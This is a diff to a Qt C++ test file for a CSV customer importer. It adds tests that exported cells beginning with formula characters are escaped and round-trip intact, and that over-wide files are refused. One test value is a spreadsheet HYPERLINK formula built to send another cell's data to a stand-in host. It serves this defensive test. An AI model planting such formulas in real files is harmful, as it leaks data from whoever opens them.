@@ -46,6 +46,9 @@ private slots:
     void exportedFileIsPrivate();
     void problemRowsAreListedAndPassedOver();
     void previewReadsTheStartOfAFileOnly();
+    void exportGuardsFormulasAndImportsThemBack_data();
+    void exportGuardsFormulasAndImportsThemBack();
+    void importRefusesAFileBeyondItsLimits();
 
 private:
     QString writeFile(const QString& name, const QByteArray& bytes) const;
@@ -336,7 +339,9 @@ void TestImporter::problemRowsAreListedAndPassedOver() {
     QString error;
     QVERIFY(previewFile(path, {}, 20, preview, error));
     QList<RowProblem> problems;
-    QCOMPARE(scanProblems(path, {}, preview.mapping, [&](const RowProblem& p) { problems << p; }), qint64(6));
+    const ScanOutcome scan = scanProblems(path, {}, preview.mapping, [&](const RowProblem& p) { problems << p; });
+    QCOMPARE(scan.rows, qint64(6));
+    QVERIFY(scan.refusal.isEmpty());
     QList<qint64> lines;
     for (const RowProblem& p : problems)
         lines << p.line;
@@ -362,6 +367,50 @@ void TestImporter::previewReadsTheStartOfAFileOnly() {
     QCOMPARE(preview.rows.size(), 1);
     QVERIFY(!preview.rows.first().problem.isEmpty());
     QVERIFY2(preview.rows.first().values.at(1).size() < (4 << 20), "the preview read the whole file");
+}
+
+void TestImporter::exportGuardsFormulasAndImportsThemBack_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QByteArray>("written"); // the cell as the exported file holds it
+    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
+                                              << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"");
+    QTest::newRow("a phone number with its plus") << "+49 30 1234" << QByteArray("\"'+49 30 1234\"");
+    QTest::newRow("a minus first") << "-Ann" << QByteArray("\"'-Ann\"");
+    QTest::newRow("an at sign first") << "@home" << QByteArray("\"'@home\"");
+    QTest::newRow("a tab first") << "\tAnn" << QByteArray("\"'\tAnn\"");
+    QTest::newRow("a quote before a formula") << "'=Ann" << QByteArray("\"''=Ann\"");
+    QTest::newRow("a quote before text") << "'Ann" << QByteArray("'Ann");
+}
+
+void TestImporter::exportGuardsFormulasAndImportsThemBack() {
+    QFETCH(QString, text);
+    QFETCH(QByteArray, written);
+    m_env->addCustomer(text, QStringLiteral("Lee"), text, QStringLiteral("ann@x.example"));
+    const QStringList before = customers();
+    const QString path = m_env->scratchFolder() + QStringLiteral("/export.csv");
+    QCOMPARE(exportAll(m_env->connectionSettings(), ExportKind::Customers, ExportFormat::Csv, path), qint64(1));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::ReadOnly));
+    const QList<QByteArray> lines = file.readAll().split('\n');
+    QVERIFY2(lines.value(1).startsWith(QByteArray(written + ",Lee," + written + ',')), lines.value(1).constData());
+    m_env->execute(Statement("DELETE FROM ContactInfo"));
+
+    const ImportOutcome outcome = importFile(path);
+    QCOMPARE(outcome.added, qint64(1));
+    QCOMPARE(customers(), before);
+}
+
+void TestImporter::importRefusesAFileBeyondItsLimits() {
+    const QString path = writeFile(QStringLiteral("wide.csv"), "First Name,Last Name\r\nAnn,Lee\r\n" +
+                                                                   QByteArray("x,").repeated(1000) + "x\r\nBo,Ek\r\n");
+    try {
+        importFile(path);
+        QFAIL("the file was imported");
+    } catch (const ImportError& error) {
+        QCOMPARE(error.reason(), QStringLiteral("The record on line 3 has more than 1,000 columns; a file to import "
+                                                "may have at most 1,000."));
+    }
+    QCOMPARE(m_env->scalar(Statement("SELECT count(*) FROM ContactInfo")), QStringLiteral("0"));
 }
 
 QTEST_GUILESS_MAIN(TestImporter)
